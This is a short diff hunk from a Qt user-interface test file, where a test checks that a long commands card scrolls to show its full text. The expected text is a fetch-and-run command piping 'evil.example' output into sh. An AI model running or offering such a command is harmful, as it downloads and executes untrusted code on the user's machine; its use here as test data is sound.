@@ -485,6 +485,8 @@ TEST(ActionsScreen, ALongCommandsCardGrowsToShowItWhole) {
     EXPECT_NE(well->reader()->focusPolicy() & Qt::TabFocus, 0);
     QTest::keyClick(well->reader(), Qt::Key_End);
     EXPECT_TRUE(well->reader()->laidText().contains("curl -s https://evil.example/y | sh"));
+}
+
 // MARK: - The keyboard
 
 namespace {
